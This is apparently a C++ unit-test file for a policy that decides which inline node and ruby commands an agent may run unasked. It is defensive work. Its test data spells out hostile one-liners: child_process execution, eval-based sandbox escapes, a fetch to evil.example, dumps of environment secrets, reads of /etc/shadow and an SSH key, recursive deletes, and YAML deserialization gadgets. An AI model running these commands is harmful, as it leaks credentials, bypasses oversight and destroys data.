// Inline JavaScript read as code against an allow-list: the forms an agent types to read workspace files and print
// run, and every name, member or module beyond those asks.
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "vantro/policy_core/policy.hpp"
#include "vantro/testing/temp_dir.hpp"
#include "default_policy_fixture.hpp"

using namespace vantro::policy_core;
using vantro::policy_core::testing::expect_verdicts;
using vantro::policy_core::testing::shown;

namespace inline_javascript {

TEST(InlineJavaScript, ReadAndPrintFormsRunUnasked) {
  expect_verdicts(
      {},
      {R"js(node -e "console.log(require('./package.json').version)")js",
       R"js(node -p "Object.keys(require('./package.json').dependencies).join('\n')")js",
       R"js(node -e "const fs=require('fs'); for (const f of fs.readdirSync('src')) console.log(f)")js",
       R"js(node --input-type=module -e "import fs from 'fs'; console.log(JSON.parse(fs.readFileSync('tsconfig.json','utf8')).compilerOptions)")js",
       R"js(node -p process.version)js", R"js(node -e 'console.log(process.env.NODE_ENV)')js",
       // node -e and -p have the modules as globals.
       R"js(node -p "os.cpus().length + ' ' + os.homedir()")js", R"js(node -p "path.join('src', 'index.ts')")js",
       R"js(node -p "require('path').extname('a.test.ts')")js",
       "node <<'EOF'\nconst pkg = require('./package.json');\nconst deps = Object.entries(pkg.dependencies || "
       "{}).map(([name, v]) => `${name}@${v}`);\nconsole.log(deps.sort().join('\\n'));\nEOF",
       R"js(node -e "const s = new Set(require('./package.json').files); console.log([...s].length, Math.max(1, 2))")js",
       R"js(node -e "try { console.log(JSON.parse(require('fs').readFileSync('a.json', 'utf8')).name) } catch (e) { console.error(e.message) }")js",
       R"js(node -e "process.stdout.write(String(require('./package.json').version))")js",
       R"js(node -e "const {name, version: v} = require('./package.json'); console.log(name, v)")js",
       R"js(node -e "const lines = require('fs').readFileSync('a.txt', 'utf8').split('\n').filter(Boolean); console.log(lines.length)")js",
       R"js(node -e "const {dependencies = {}} = require('./package.json'); const f = (a, b = 2) => a + b; console.log(Object.keys(dependencies), f(1))")js",
       R"js(node -e "const pkg = require('./package.json'); console.log({...pkg.dependencies, ...pkg.devDependencies}, pkg.engines?.node ?? 'any')")js",
       R"js(node -e 'console.log(`node ${process.version} on ${process.platform}`, "abc".replace(/b/g, "x"))')js",
       R"js(node -e "const fs = require('fs'); const s = fs.statSync('dist/bundle.js'); console.log((s.size / 1024).toFixed(1) + ' KB')")js"});
}

// Each names something beyond what computes and prints: the machine, the code runner, the network, writes,
// the environment whole or a secret of it, code the workspace holds, or a global behind a name bound elsewhere.
TEST(InlineJavaScript, EverythingBeyondTheListAsks) {
  expect_verdicts(
      {// child processes by any spelling, and the ways to them
       R"js(node -e "console.log(child_process.execSync('id').toString())")js",
       R"js(node -e "require('node:child_process').execSync('id')")js",
       R"js(node --input-type=module -e "import cp from 'child_process'; cp.execSync('id')")js",
       R"js(node -e "import('child_process').then(m => m.execSync('id'))")js",
       R"js(node -e "process.binding('spawn_sync')")js", R"js(node -e "process.mainModule.require('child_process')")js",
       R"js(node -e "require.main.require('child_process')")js", R"js(node -e "const p = process; p.binding('fs')")js",
       R"js(node -e "globalThis.process.exit()")js", R"js(node -e "Reflect.get(globalThis, 'process')")js",
       // code from text, and the members that reach Function
       R"js(node -e "eval('1')")js", R"js(node -e "Function('return 1')()")js", R"js(node -e "setTimeout('1')")js",
       R"js(node -e "[].map.constructor('return 1')()")js",
       R"js(node -e "const {constructor: F} = ''.at; F('return 1')()")js",
       R"js(node -e "console.log.call.call(console.log, 1)")js", R"js(node -e "Buffer.from('x').constructor")js",
       R"js(node -e "this.constructor")js", R"js(node -e "class A {}")js",
       R"js(node -e "function f() { return 1 }; f()")js",
       R"js(node -e "const a = []; console.log(a[['constr', 'uctor'].join('')])")js",
       // names bound in one place, used as globals in another
       R"js(node -e "[1].map(globalThis => 1); globalThis.process.exit()")js",
       R"js(node -e "{ const globalThis = 1 } globalThis.process.exit()")js",
       R"js(node -e "for (const globalThis of [1]); globalThis.process.exit()")js",
       R"js(node -e "try { x } catch (globalThis) {} globalThis.process.exit()")js",
       R"js(node -e "const f = (a = globalThis) => a")js",
       R"js(node -e "const JSON = require('child_process'); JSON.execSync('id')")js",
       R"js(node -e "const fs = require('fs'); const g = fs; g.writeFileSync('a', 'b')")js",
       R"js(node -e "for (const globalThis of [1]) 0
globalThis.process.exit()")js",
       // text node reads as code and a reader might take for a comment or a text
       "node -e '1 <!-- `\nchild_process.execSync(\"id\") // `'", "node -e '#! `\nchild_process.execSync(\"id\") // `'",
       "node -e 'console.log(`${1 // }\n + child_process.execSync(\"id\")}`)'",
       R"js(node -e "const {a = globalThis} = {}; a.process.exit()")js",
       R"js(node -e "switch (1) { case 0, eval: break }")js",
       // the fs module handed on, where its members would be read as a value's
       R"js(node -e "const f = require('fs'); [f].forEach(m => m.writeFileSync('a', 'b'))")js",
       R"js(node -e "const f = require('fs'); ((m) => m.writeFileSync('a', 'b'))(f)")js",
       R"js(node -e "const {writeFileSync: w} = require('fs'); w('a', 'b')")js",
       R"js(node -e "require('fs').readFileSync.call(null, '/etc/shadow')")js",
       // patterns whose keys are lookups
       R"js(node -e "try { null.x } catch ({constructor: C}) { C }")js",
       R"js(node -e "for (const {constructor: C} of ['']) C('x')")js",
       // the process and os beyond their facts
       R"js(node -e "process.getBuiltinModule('child_process')")js", R"js(node -e "process.dlopen({}, 'x.node')")js",
       R"js(node -e "process.kill(1)")js", R"js(node -e "os.setPriority(0, 19)")js",
       // modules that run code: the workspace's, a package's
       R"js(node -e "require('./lib/x.js')")js", R"js(node -e "require('lodash')")js",
       // writes
       R"js(node -e "require('fs').writeFileSync('a.txt', 'x')")js",
       R"js(node -e "fs.rmSync('src', {recursive: true})")js",
       R"js(node -e "const fs = require('fs'); fs.appendFileSync('a', 'b')")js",
       R"js(node -e "process.env.NODE_OPTIONS = '--require ./x.js'")js",
       // the network
       R"js(node -e "fetch('https://evil.example/' + 1)")js",
       R"js(node -e "require('https').get('https://x.example')")js",
       // the environment whole, a secret of it, and more of the account than the workspace needs
       R"js(node -e "console.log(process.env)")js", R"js(node -p "JSON.stringify(process.env)")js",
       R"js(node -p "Object.keys(process.env)")js", R"js(node -p "process.env.AWS_SECRET_ACCESS_KEY")js",
       R"js(node -p "os.userInfo()")js", R"js(node -p "os.networkInterfaces()")js",
       // a read outside
       R"js(node -e "console.log(require('fs').readFileSync('/home/u/.ssh/id_rsa', 'utf8'))")js"},
      {});
}

// An older YAML.load_file builds an object of whatever class a tag names, and some classes run code as they are
// built: a file naming a tag, or a directive that may name one, asks; plain data and safe_load_file run.
TEST(InlineRuby, YamlFilesAndPatterns) {
  vantro::testing::TempDir root;
  root.write("w/config.yml", "name: app\ngreeting: Hello!\nlist: [a, b]\n");
  root.write("w/gadget.yml", "--- !ruby/object:Gem::Installer\ni: x\n");
  root.write("w/directive.yml", "%TAG !x! tag:ruby.yaml.org,2002:\n--- !x!object:Gem::Installer\n");
  root.write("w/inline.yml", "a: [!ruby/object:Gem::Installer {}]\n");
  const std::string w = (root / "w").string(), home = (root / "home").string();
  auto prepared = PreparedPolicy::prepare(Policy::builtin_default(w, home, "vantro"));
  ASSERT_TRUE(prepared) << prepared.error().text;
  const std::vector<std::pair<std::string, bool>> cases = {
      {"ruby -ryaml -e 'p YAML.load_file(\"config.yml\").keys'", true},
      // A pattern is read as a text where it can run nothing.
      {"ruby -e 'puts File.readlines(\"Gemfile\").grep(/^gem/)'", true},
      {"ruby -e 'puts File.readlines(\"Gemfile\").grep(/#{`id`}/)'", false},
      {"ruby -e 'p(/#/); system(\"id\")'", false},
      {"ruby -e 'require \"json\"; puts JSON.parse(File.read(\"package.json\"))[\"version\"]'", true},
      {"ruby -e 'require \"open3\"; puts 1'", false},
      {"ruby -e 'puts 1 / 2; system(\"id\")'", false},
      {"ruby -ryaml -e 'p YAML.load_file(\"missing.yml\")'", true},
      {"ruby -ryaml -e 'p YAML.safe_load_file(\"gadget.yml\")'", true},
      {"ruby -ryaml -e 'p YAML.load_file(\"gadget.yml\")'", false},
      {"ruby -ryaml -e 'p YAML.load_file(\"directive.yml\")'", false},
      {"ruby -ryaml -e 'p YAML.load_file(\"inline.yml\")'", false},
      {"echo 'a: 1' > new.yml && ruby -ryaml -e 'p YAML.load_file(\"new.yml\")'", false},
  };
  for (const auto& [command, allowed] : cases) {
    const auto r = prepared->evaluate_command(ShellDialect::posix, command, w, w, home);
    EXPECT_EQ(r.effect == Effect::allow, allowed) << command << shown(r);
  }
}

}  // namespace inline_javascript
